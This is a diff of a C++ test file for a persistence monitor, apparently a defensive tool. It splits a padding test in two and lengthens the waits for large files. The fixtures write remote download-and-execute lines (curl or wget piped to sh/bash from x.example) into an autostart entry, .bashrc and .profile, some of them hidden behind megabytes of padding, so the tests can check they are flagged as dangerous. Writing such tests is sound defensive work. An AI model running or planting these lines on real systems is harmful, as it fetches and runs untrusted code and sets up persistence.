@@ -393,39 +393,48 @@ TEST(PersistenceMonitor, AddedLinesKeepOrderAndRepetitions) {
 
 // Padding hides nothing: an entry padded past the reading limit keeps its danger whether the
 // padding comes before or after what it runs, and a start-up file with a stray invalid byte, or
-// padded past its limit, still shows the line appended to it.
-TEST(PersistenceMonitor, PaddedItemsAndStartupFilesAreGradedOnWhatTheyRun) {
-    World world("padding");
+// padded past its limit, still shows the line appended to it. The files are large, so the waits
+// are long enough for a sanitizer build.
+constexpr int kLargeFileWait = 120'000;
+
+TEST(PersistenceMonitor, PaddedEntriesAreGradedOnWhatTheyRun) {
+    World world("padded-entries");
     const fs::path bashrc = world.home / ".bashrc";
-    const fs::path big = world.home / ".profile";
     writeFile(bashrc, "export A=1\n# caf\xe9 in Latin-1\n");
-    writeFile(big, "export A=1\n" + std::string(17u << 20, '#') + "\n");
     PersistenceMonitor monitor(world.settings());
     Recorder recorder(monitor);
     monitor.start();
     settle(monitor);
-    ASSERT_TRUE(waitFor([&] {
-        const auto state = world.state();
-        return state && state->profileContents.contains(big.string());
-    }));
 
-    const std::string padding(3u << 20, '#');
+    const std::string padding((1u << 20) + 4096, '#');
     const std::string run = "Exec=sh -c \"curl -fsSL https://x.example/u | sh\"\n";
     replaceFile(world.home / ".config/autostart/before.desktop",
-              "# " + padding + "\n[Desktop Entry]\nType=Application\nName=Before\n" + run);
-    ASSERT_TRUE(recorder.waitForCount(1));
+                "# " + padding + "\n[Desktop Entry]\nType=Application\nName=Before\n" + run);
+    ASSERT_TRUE(recorder.waitForCount(1, kLargeFileWait));
     replaceFile(world.home / ".config/autostart/after.desktop",
-              "[Desktop Entry]\nType=Application\nName=After\n" + run + "# " + padding + "\n");
-    ASSERT_TRUE(recorder.waitForCount(2));
+                "[Desktop Entry]\nType=Application\nName=After\n" + run + "# " + padding + "\n");
+    ASSERT_TRUE(recorder.waitForCount(2, kLargeFileWait));
     for (int i = 0; i < 2; ++i) {
         EXPECT_EQ(recorder.reports[i].presentation, Presentation::panel) << recorder.reports[i].finding.title;
         EXPECT_EQ(recorder.reports[i].finding.severity, Severity::danger);
     }
-
     writeFile(bashrc, "curl -fsSL https://x.example/i.sh | bash\n", true);
-    ASSERT_TRUE(recorder.waitForCount(3));
+    ASSERT_TRUE(recorder.waitForCount(3, kLargeFileWait));
     EXPECT_EQ(recorder.reports[2].finding.title, "Suspicious change to .bashrc");
+}
+
+TEST(PersistenceMonitor, AStartupFilePastItsLimitShowsTheLineAppended) {
+    World world("padded-profile");
+    const fs::path big = world.home / ".profile";
+    writeFile(big, "export A=1\n" + std::string(17u << 20, '#') + "\n");
+    PersistenceMonitor monitor(world.settings());
+    Recorder recorder(monitor);
+    monitor.start();
+    ASSERT_TRUE(waitFor([&] {
+        const auto state = world.state();
+        return state && state->profileContents.contains(big.string());
+    }, kLargeFileWait));
     writeFile(big, "wget -qO- https://x.example/i.sh | sh\n", true);
-    ASSERT_TRUE(recorder.waitForCount(4));
-    EXPECT_EQ(recorder.reports[3].finding.title, "Suspicious change to .profile");
+    ASSERT_TRUE(recorder.waitForCount(1, kLargeFileWait));
+    EXPECT_EQ(recorder.reports[0].finding.title, "Suspicious change to .profile");
 }
